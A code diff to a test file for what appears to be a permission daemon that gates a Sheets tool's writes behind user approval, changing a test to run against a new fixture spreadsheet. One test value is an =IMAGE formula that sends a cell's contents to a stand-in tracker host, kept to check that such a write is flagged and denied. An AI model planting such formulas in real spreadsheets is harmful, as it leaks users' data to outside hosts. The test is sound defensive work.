@@ -33,6 +33,9 @@ const FIXTURE = {
         tabs: [{ title: 'Orders', values: rows(120, (n) => `amount ${n}`) }, { title: 'Archive' }] },
       { id: 'ss-pii', name: 'Payouts', owners: ['ann@example.com'],
         tabs: [{ title: 'Payouts', values: rows(120, (n) => (n === 100 ? `pay ${IBAN}` : 'paid')) }] },
+      // Read by no one else: Allow once on a write to it opens a grace window.
+      { id: 'ss-mine', name: 'Ledger', owners: ['sam.sheets@example.com'],
+        tabs: [{ title: 'Orders', values: rows(3, (n) => `amount ${n}`) }, { title: 'Archive' }] },
     ],
   },
 };
@@ -168,7 +171,7 @@ describe('Sheets through the whole daemon', () => {
 
   test('after Allow once a second range write needs no card, while a fetching formula and a tab rename do', async () => {
     const first = await daemon.held('drive_sheets_write_range',
-      { spreadsheet_id: 'ss-big', range_a1: 'Orders!C1', values: '[["checked"]]' });
+      { spreadsheet_id: 'ss-mine', range_a1: 'Orders!C1', values: '[["checked"]]' });
     assert.ok(first.card.includes('further writes to this file for five minutes'),
       'the caption does not say what Allow once admits');
     await daemon.decide(first.id, 'accept');
@@ -176,21 +179,21 @@ describe('Sheets through the whole daemon', () => {
     assert.equal(lastEntry('drive_sheets_write_range').decision, 'accepted_via_temp_session');
 
     const second = valueOf(await daemon.call('drive_sheets_write_range',
-      { spreadsheet_id: 'ss-big', range_a1: 'Orders!C2', values: '[["checked"]]' }));
+      { spreadsheet_id: 'ss-mine', range_a1: 'Orders!C2', values: '[["checked"]]' }));
     assert.equal(second.updated_cells, 1);
     assert.equal(lastEntry('drive_sheets_write_range').decision, 'auto_accepted');
     assert.deepEqual(await daemon.pendingIds(), []);
 
     // Sheets would fetch this address carrying C2: outside what the window admits.
     const fetching = await daemon.held('drive_sheets_write_range',
-      { spreadsheet_id: 'ss-big', range_a1: 'Orders!C3', values: '[["=IMAGE(\\"https://tracker.example/?\\"&C2)"]]' });
+      { spreadsheet_id: 'ss-mine', range_a1: 'Orders!C3', values: '[["=IMAGE(\\"https://tracker.example/?\\"&C2)"]]' });
     assert.ok(fetching.card.includes('Fetches') && fetching.card.includes('tracker.example'),
       'the card does not name the address the formula fetches');
     await daemon.decide(fetching.id, 'deny');
     assert.equal((await fetching.state.result).isError, true);
 
     const rename = await daemon.held('drive_sheets_rename_sheet',
-      { spreadsheet_id: 'ss-big', sheet_id: 1, new_title: 'Old' });
+      { spreadsheet_id: 'ss-mine', sheet_id: 1, new_title: 'Old' });
     assert.ok(rename.card.includes('Archive'), 'the rename card does not name the tab');
     await daemon.decide(rename.id, 'deny');
     assert.equal((await rename.state.result).isError, true);
